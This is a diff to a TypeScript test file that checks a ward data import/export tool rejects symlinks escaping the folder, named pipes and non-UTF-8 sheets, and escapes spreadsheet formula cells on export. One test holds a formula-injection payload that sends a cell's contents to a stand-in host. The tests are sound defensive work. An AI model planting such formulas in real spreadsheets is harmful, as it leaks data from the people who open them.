@@ -5,8 +5,10 @@ import {
   readdirSync,
   readFileSync,
   rmSync,
+  symlinkSync,
   writeFileSync,
 } from 'node:fs';
+import { execFileSync } from 'node:child_process';
 import { tmpdir } from 'node:os';
 import path from 'node:path';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
@@ -14,6 +16,7 @@ import type { Connection, Db } from '../src/db/connect.ts';
 import { DEMO_WARD_FOLDER } from '../src/seed/demo-ward.ts';
 import { exportWard } from '../src/ward/exportWard.ts';
 import { importWard, type ImportResult } from '../src/ward/importWard.ts';
+import { readSheet, sheetText } from '../src/ward/sheetFiles.ts';
 import { tinyPng } from './pictures.ts';
 import { openDatabase } from './helpers.ts';
 
@@ -370,6 +373,60 @@ const BAD_ROWS: readonly BadCase[] = [
     problem: /must be a path inside the folder/,
   },
   {
+    name: 'a photo that links to a picture outside the folder',
+    file: 'works.csv',
+    change: (f) => {
+      const outside = path.join(scratch, 'outside.png');
+      writeFileSync(outside, tinyPng());
+      symlinkSync(outside, path.join(f, 'linked.png'));
+      editLine(f, 'works.csv', 3, lineOf(f, 'works.csv', 3).replace(/,$/, ',linked.png'));
+      return 3;
+    },
+    column: 'photo',
+    problem: /the picture "linked.png" leads outside the folder/,
+  },
+  {
+    name: 'a photo that is a named pipe',
+    file: 'works.csv',
+    change: (f) => {
+      execFileSync('mkfifo', [path.join(f, 'pipe.png')]);
+      editLine(f, 'works.csv', 4, lineOf(f, 'works.csv', 4).replace(/,$/, ',pipe.png'));
+      return 4;
+    },
+    column: 'photo',
+    problem: /the picture "pipe.png" is not a regular file/,
+  },
+  {
+    name: 'a sheet in Latin-1',
+    file: 'points-of-interest.csv',
+    change: (f) => {
+      const line = appendLine(
+        f,
+        'points-of-interest.csv',
+        'Ward 70,Food,Cafe Lane,Tea and snacks,',
+      );
+      const target = path.join(f, 'points-of-interest.csv');
+      writeFileSync(
+        target,
+        Buffer.from(readFileSync(target, 'utf8').replace('Cafe', 'Café'), 'latin1'),
+      );
+      return line;
+    },
+    problem: /is not UTF-8 text/,
+  },
+  {
+    name: 'a sheet that links outside the folder',
+    file: 'demographics.csv',
+    change: (f) => {
+      const outside = path.join(scratch, `demographics-${Math.random()}.csv`);
+      cpSync(path.join(f, 'demographics.csv'), outside);
+      rmSync(path.join(f, 'demographics.csv'));
+      symlinkSync(outside, path.join(f, 'demographics.csv'));
+      return 0;
+    },
+    problem: /leads outside the folder/,
+  },
+  {
     name: 'a column the sheet does not have',
     file: 'localities.csv',
     change: (f) => (editLine(f, 'localities.csv', 1, 'ward,locality,password'), 1),
@@ -457,5 +514,47 @@ describe('bad rows', () => {
       expect(result.written).toBe(false);
     }
     expect(await goodRowWritten()).toBe(false);
+  });
+});
+
+describe('cells a spreadsheet would run as formulas', () => {
+  it.each([
+    ['=HYPERLINK("http://x.example","click")', `"'=HYPERLINK(""http://x.example"",""click"")"`],
+    ['+91 98220 00000', "'+91 98220 00000"],
+    ['-rest of the text', "'-rest of the text"],
+    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
+    ['\tTabbed', "'\tTabbed"],
+    ['\rReturned', `"'\rReturned"`],
+    ["'=quoted already", "''=quoted already"],
+    ['-12.5', '-12.5'],
+    ["O'Brien", "O'Brien"],
+    ["'plain quote", "'plain quote"],
+  ])('writes %j as %j and reads it back as it was', (cell, written) => {
+    const folder = mkdtempSync(path.join(scratch, 'cells-'));
+    writeFileSync(path.join(folder, 'sheet.csv'), sheetText(['cell'], [{ cell }]));
+    expect(readFileSync(path.join(folder, 'sheet.csv'), 'utf8')).toBe(`cell\n${written}\n`);
+    expect(readSheet(folder, 'sheet.csv', ['cell']).rows[0]?.cells.cell).toBe(cell);
+  });
+
+  it('exports an officer named with a formula guarded, and imports it back unchanged', async () => {
+    const formula = '=HYPERLINK("http://x.example/steal?"&A1,"Rohan")';
+    await db
+      .updateTable('appUser')
+      .set({ firstName: formula })
+      .where('mobileNumber', '=', '9000000003')
+      .execute();
+    const exported = await snapshot();
+    expect(exported['accounts.csv']).toContain(`'=HYPERLINK(`);
+    expect(exported['accounts.csv']).not.toMatch(/,"?=HYPERLINK/);
+    const folder = path.join(scratch, `export-${folders}`);
+    const again = await run(folder);
+    expect(again.issues).toEqual([]);
+    expect(countsOf(again, 'accounts')).toMatchObject({ created: 0, updated: 0 });
+    const officer = await db
+      .selectFrom('appUser')
+      .select('firstName')
+      .where('mobileNumber', '=', '9000000003')
+      .executeTakeFirstOrThrow();
+    expect(officer.firstName).toBe(formula);
   });
 });
